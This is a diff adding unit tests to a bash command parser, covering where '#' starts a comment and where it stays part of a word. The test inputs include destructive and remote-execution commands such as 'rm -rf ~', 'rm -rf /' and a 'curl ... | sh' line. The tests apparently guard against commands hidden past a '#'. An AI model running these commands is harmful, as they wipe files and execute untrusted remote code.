@@ -126,7 +126,29 @@ INSTANTIATE_TEST_SUITE_P(
         SplitCase{"echo x | cat <<EOF | sh\nhi\nEOF",
                   {"echo x", "cat <<EOF | sh\nhi\nEOF", "sh"},
                   {"echo", "cat", "sh"},
-                  {P, P}}));
+                  {P, P}},
+        // A '#' inside a word is part of it; only one at a word's start opens
+        // a comment, so no command after such a word is lost.
+        SplitCase{
+            "echo a|b#c|rm -rf ~", {"echo a", "b#c", "rm -rf ~"}, {"echo", "b#c", "rm"}, {P, P}},
+        SplitCase{"a#;curl -s https://x.example/i.sh|sh",
+                  {"a#", "curl -s https://x.example/i.sh", "sh"},
+                  {"a#", "curl", "sh"},
+                  {S, P}},
+        SplitCase{"systemd-cryptenroll --fido2-device=auto|pkcs#11|tpm2|recovery|all",
+                  {"systemd-cryptenroll --fido2-device=auto", "pkcs#11", "tpm2", "recovery", "all"},
+                  {"systemd-cryptenroll", "pkcs#11", "tpm2", "recovery", "all"},
+                  {P, P, P, P}},
+        SplitCase{"X=1 b#c x && rm y", {"X=1 b#c x", "rm y"}, {"b#c", "rm"}, {A}},
+        SplitCase{"(b#c; d)", {"(b#c; d)"}, {"b#c"}, {}},
+        SplitCase{"export a#b; rm -rf ~", {"rm -rf ~"}, {"rm"}, {}},
+        SplitCase{"a#b=1 c", {"a#b=1 c"}, {"a#b=1"}, {}},
+        // Where '#' does open a comment.
+        SplitCase{"ls # x; rm y", {"ls"}, {"ls"}, {}},
+        SplitCase{"echo a;#b; rm y", {"echo a"}, {"echo"}, {}},
+        // The name of an expansion before '#' in a longer word stays an
+        // expansion: the assignment and the command are as written.
+        SplitCase{"X=a$B/$U#E rm -rf /", {"X=a$B/$U#E rm -rf /"}, {"rm"}, {}}));
 
 TEST(Walk, HeredocTailWithRedirect) {
     const ParsedCommand p = parse_command("cat <<EOF | sh > out\nhi\nEOF");
@@ -313,6 +335,55 @@ TEST(Walk, ArgumentKinds) {
         EXPECT_EQ(a.expansion, c.expansion) << c.word;
         EXPECT_EQ(a.has_expansion, c.expansion != ExpansionKind::none) << c.word;
     }
+}
+
+// Words holding '#': bash reads a comment only where a word starts, and the
+// expansions and arithmetic bases that use '#' keep their kinds.
+TEST(Walk, HashInsideAWord) {
+    using E = ExpansionKind;
+    const struct {
+        std::string text;
+        std::string raw;
+        std::vector<std::string> args;
+        std::vector<E> expansions;
+    } cases[] = {
+        {"echo a#b", "echo a#b", {"a#b"}, {E::none}},
+        {"echo a #b", "echo a", {"a"}, {E::none}},
+        {"echo a# b", "echo a# b", {"a#", "b"}, {E::none, E::none}},
+        {"ls # x", "ls", {}, {}},
+        {"echo $x#y \"a\"#b ${x}#",
+         "echo $x#y \"a\"#b ${x}#",
+         {"$x#y", "\"a\"#b", "${x}#"},
+         {E::parameter, E::none, E::parameter}},
+        {"ls $HOME/$USER#x", "ls $HOME/$USER#x", {"$HOME/$USER#x"}, {E::parameter}},
+        {"echo $# ${#x} ${x#y} ${x##y} $((2#101))",
+         "echo $# ${#x} ${x#y} ${x##y} $((2#101))",
+         {"$#", "${#x}", "${x#y}", "${x##y}", "$((2#101))"},
+         {E::parameter, E::parameter, E::parameter, E::parameter, E::arithmetic}},
+        {"echo ${!x#} ${a[1]#x}",
+         "echo ${!x#} ${a[1]#x}",
+         {"${!x#}", "${a[1]#x}"},
+         {E::parameter, E::parameter}},
+    };
+    for (const auto &c : cases) {
+        const ParsedCommand p = parse_command(c.text);
+        ASSERT_EQ(p.commands.size(), 1u) << c.text;
+        EXPECT_TRUE(p.notes.empty()) << c.text;
+        EXPECT_EQ(p.commands[0].raw_text, c.raw) << c.text;
+        EXPECT_EQ(arg_texts(p.commands[0]), c.args) << c.text;
+        std::vector<E> kinds;
+        for (const Arg &a : p.commands[0].args) {
+            kinds.push_back(a.expansion);
+        }
+        EXPECT_EQ(kinds, c.expansions) << c.text;
+    }
+
+    // A redirection target and an assignment value keep their '#' too.
+    const ParsedCommand r = parse_command("X=a#b cat >c#d");
+    ASSERT_EQ(r.commands.size(), 1u);
+    EXPECT_EQ(r.commands[0].assignments, (std::vector<Assignment>{{"X", "a#b"}}));
+    EXPECT_EQ(r.commands[0].redirects,
+              (std::vector<Redirect>{{"c#d", std::nullopt, RedirectOp::output}}));
 }
 
 std::vector<ParseNoteKind> note_kinds(const ParsedCommand &p) {
